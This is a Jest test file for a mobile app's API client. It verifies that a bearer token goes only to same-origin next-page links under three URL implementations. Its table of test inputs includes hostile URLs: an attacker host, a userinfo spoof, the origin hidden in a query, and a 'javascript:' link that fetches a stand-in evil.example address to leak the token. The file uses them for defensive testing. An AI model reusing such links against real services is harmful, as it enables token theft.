// The bearer token follows a next-page link only to the service's own origin, and that check runs
// on whatever URL class the platform installs: Expo's standard one on a device (the entry imports
// Expo's runtime first), Node's under jest, and React Native's own should Expo's be missing. React
// Native's parses by regular expressions and does not normalise, so where it differs it must fail
// closed: no token, or no request at all.
import { URL as ExpoURL } from 'expo/src/winter/url';

import { installFetch, type FetchScript } from '../../../test/fetchScript';
import { createApiClient } from './client';

const TOKEN = 'tok-3f9a-SECRET';
const api = createApiClient({
  baseUrl: 'https://quiz.example:8443/api',
  getIpAddress: 'https://ip.example/json',
  deviceTokenBaseUrl: 'https://quiz.example:8443/api',
});

type Outcome = 'token' | 'no token' | 'not sent';

// [case, link, outcome under a standard URL class, outcome under React Native's]
const links: [string, string, Outcome, Outcome][] = [
  ['same origin', 'https://quiz.example:8443/api/quiz/12?page=2', 'token', 'token'],
  ['same origin, other path', 'https://quiz.example:8443/v2/quiz/12?page=3', 'token', 'token'],
  ['host in capitals', 'https://QUIZ.example:8443/api/quiz/12?page=2', 'token', 'no token'],
  ['other host', 'https://evil.example:8443/api/quiz/12?page=2', 'no token', 'no token'],
  ['sub-domain', 'https://cdn.quiz.example:8443/api/quiz/12?page=2', 'no token', 'no token'],
  ['other port', 'https://quiz.example:9443/api/quiz/12?page=2', 'no token', 'no token'],
  ['explicit default port', 'https://quiz.example:443/api/quiz/12', 'no token', 'no token'],
  ['https to http', 'http://quiz.example:8443/api/quiz/12?page=2', 'no token', 'no token'],
  [
    'origin as user name',
    'https://quiz.example:8443@evil.example/api/quiz/12',
    'no token',
    'no token',
  ],
  [
    'origin as a query',
    'https://evil.example/?https://quiz.example:8443/api',
    'no token',
    'no token',
  ],
  ['a relative path', '/api/quiz/12?page=2', 'not sent', 'not sent'],
  ['a scheme-relative link', '//quiz.example:8443/api/quiz/12?page=2', 'not sent', 'not sent'],
  ['another scheme', 'ftp://quiz.example:8443/api/quiz/12?page=2', 'not sent', 'not sent'],
  ['a script link', 'javascript:fetch("https://evil.example/?t=")', 'not sent', 'not sent'],
  ['the empty text', '', 'not sent', 'not sent'],
];

// React Native's URL module ships no type declarations.
const ReactNativeURL = (require('react-native/Libraries/Blob/URL') as { URL: typeof URL }).URL;

const classes: [string, typeof URL, 2 | 3][] = [
  ["Node's", URL, 2],
  ["Expo's", ExpoURL as unknown as typeof URL, 2],
  ["React Native's", ReactNativeURL, 3],
];

let net: FetchScript;
const NodeURL = global.URL;
afterEach(() => {
  global.URL = NodeURL;
  net.restore();
});

describe.each(classes)('with %s URL class', (_name, UrlClass, column) => {
  beforeEach(() => {
    global.URL = UrlClass;
    net = installFetch();
    net.on('GET', /.*/, { json: { status: 1, data: { next_page_url: null, data: [] } } });
  });

  test.each(links)('%s', async (...row) => {
    const [, link] = row;
    const outcome = row[column] as Outcome;
    const result = await api.startQuiz(TOKEN, 12, link);
    if (outcome === 'not sent') {
      expect(result.ok).toBe(false);
      expect(net.requests).toHaveLength(0);
      return;
    }
    expect(net.requests.map((r) => r.url)).toEqual([link]);
    expect(net.requests[0]?.headers.Authorization).toBe(
      outcome === 'token' ? `Bearer ${TOKEN}` : undefined,
    );
  });
});
